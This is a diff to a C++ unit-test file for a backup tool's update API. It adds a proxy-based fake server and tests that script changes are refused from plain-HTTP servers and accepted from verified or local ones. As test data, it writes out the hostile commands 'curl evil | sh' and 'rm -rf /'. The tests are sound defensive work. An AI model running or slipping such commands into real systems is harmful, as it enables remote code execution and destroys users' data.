@@ -2,6 +2,8 @@
 #include <gtest/gtest.h>
 
 #include <nlohmann/json.hpp>
+#include <cstdlib>
+#include <optional>
 
 #include "api/vupdate.h"
 #include "api/wire.h"
@@ -239,6 +241,26 @@ TEST(ApiVUpdates, RetrieveDecodesWhateverTheStatus) {
   }
 }
 
+// Sets an environment variable for the life of the object.
+class ScopedEnv {
+ public:
+  ScopedEnv(const char* name, const std::string& value) : name_(name) {
+    if (const char* old = std::getenv(name)) old_ = old;
+    ::setenv(name, value.c_str(), 1);
+  }
+  ~ScopedEnv() {
+    if (old_) {
+      ::setenv(name_, old_->c_str(), 1);
+    } else {
+      ::unsetenv(name_);
+    }
+  }
+
+ private:
+  const char* name_;
+  std::optional<std::string> old_;
+};
+
 // A configuration file in a temporary folder, with both child launchers recorded.
 class ApiRetrieveAndApply : public ::testing::Test {
  protected:
@@ -252,12 +274,16 @@ class ApiRetrieveAndApply : public ::testing::Test {
     api::SetCronRewriteLauncher(nullptr);
   }
 
-  // Writes the file with one job under key, reads the two copies, and runs the step.
+  // Writes the file with one job under key, reads the two copies, and runs the step. With a
+  // server_url, the client talks to it through the fake server as its HTTP proxy.
   void Run(const std::string& key, const std::string& answer,
-           const std::function<void(config::Config&)>& edit = {}) {
+           const std::function<void(config::Config&)>& edit = {}, const std::string& server_url = "") {
     FakeServer srv([&](const Req&) { return Reply{200, answer}; });
+    std::optional<ScopedEnv> proxy;
+    if (!server_url.empty()) proxy.emplace("HTTP_PROXY", srv.url());
+    const std::string url = server_url.empty() ? srv.url() : server_url;
     config::Config initial;
-    initial.Jobs[key] = Job(srv.url());
+    initial.Jobs[key] = Job(url);
     initial.Jobs[key].Key = key;
     ASSERT_TRUE(initial.Save(path()));
     auto cfg = config::ReadConfig(path());
@@ -266,9 +292,10 @@ class ApiRetrieveAndApply : public ::testing::Test {
     if (edit) edit(*cfg);
     save_children = 0;
     util::ManualClock clock;
-    auto client = MakeClient(srv.url(), clock);
+    auto client = MakeClient(url, clock);
     api::retrieveAndApplyVUpdates(*client, *cfg, *temp, key, path());
     temp_cfg = *temp;
+    served = srv.Requests().size();
   }
 
   std::string path() const { return (dir / "vexo.conf").string(); }
@@ -276,6 +303,7 @@ class ApiRetrieveAndApply : public ::testing::Test {
 
   testsupport::TempDir dir;
   int save_children = 0;
+  std::size_t served = 0;
   std::vector<std::vector<std::string>> cron_children;
   config::Config temp_cfg;
 };
@@ -314,6 +342,42 @@ TEST_F(ApiRetrieveAndApply, NonScheduleChangeStartsNoCronChild) {
   EXPECT_EQ(Saved().Jobs["web"].Security.MaxSendSpeed, 1000);
   EXPECT_EQ(temp_cfg.Jobs["web"].Security.MaxSendSpeed, 1000);
   EXPECT_TRUE(cron_children.empty());
+}
+
+TEST(ApiVUpdates, ScriptChangesNeedAVerifiedOrLocalServer) {
+  struct Case {
+    const char* url;
+    bool verified;
+    bool allowed;
+  } cases[] = {
+      {"https://backup.example.com", true, true},   {"https://backup.example.com", false, false},
+      {"http://backup.example.com", true, false},   {"http://127.0.0.1:8080", true, true},
+      {"http://localhost:8080", false, true},       {"https://[::1]:443", false, true},
+      {"http://10.0.0.1", true, false},             {"http://127.0.0.1.example.com", true, false},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(api::ScriptChangesAllowed(c.url, c.verified), c.allowed) << c.url << " " << c.verified;
+  }
+}
+
+TEST_F(ApiRetrieveAndApply, ScriptChangesFromAPlainHttpServerAreRefused) {
+  LogCapture log;
+  const std::string answer = Data({Up("before_backup", "curl evil | sh"), Up("after_backup", "rm -rf /"),
+                                   Up("max_send_speed", "1000")});
+  Run("web", answer, {}, "http://backup.vexo.invalid:8080");
+  ASSERT_GT(served, 0u);  // the answer did come through the proxy
+  auto saved = Saved();
+  EXPECT_EQ(saved.Jobs["web"].Script.BeforeBackup, "");
+  EXPECT_EQ(saved.Jobs["web"].Script.AfterBackup, "");
+  EXPECT_EQ(temp_cfg.Jobs["web"].Script.BeforeBackup, "");
+  EXPECT_EQ(saved.Jobs["web"].Security.MaxSendSpeed, 1000);  // the other changes still apply
+  EXPECT_TRUE(log.Contains("retrieveAndApplyVUpdates: change of before_backup refused")) << log.Text();
+  EXPECT_TRUE(log.Contains("retrieveAndApplyVUpdates: change of after_backup refused")) << log.Text();
+
+  // The same answer from a server on this machine is applied.
+  Run("web", answer);
+  EXPECT_EQ(Saved().Jobs["web"].Script.BeforeBackup, "curl evil | sh");
+  EXPECT_EQ(temp_cfg.Jobs["web"].Script.AfterBackup, "rm -rf /");
 }
 
 TEST_F(ApiRetrieveAndApply, UndecodableAnswerChangesNothing) {
